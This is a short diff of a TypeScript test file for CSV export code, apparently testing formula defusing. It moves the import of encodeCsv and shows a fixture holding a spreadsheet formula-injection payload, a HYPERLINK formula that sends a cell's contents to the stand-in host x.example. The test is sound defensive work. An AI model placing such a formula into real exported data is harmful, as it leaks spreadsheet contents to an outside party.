@@ -3,7 +3,8 @@ import { royaltyCsvRows } from '@/drawer/admin_link/royalty';
 import { fundCsvRow } from '@/drawer/fund_management/fundHistory';
 import { withdrawCsvLine } from '@/drawer/wallet/WithdrawReportPageRules';
 import type { WithdrawalRow } from '@/api/records/withdrawalRequests';
-import { defuseFormula, encodeCsv, generateCsvData } from './csvText';
+import { defuseFormula, generateCsvData } from './csvText';
+import { encodeCsv } from './encodeCsv';
 
 // A member's name reaches the administrator's spreadsheet; it must arrive as text.
 const HOSTILE = '=HYPERLINK("http://x.example/?"&A1,"y")';
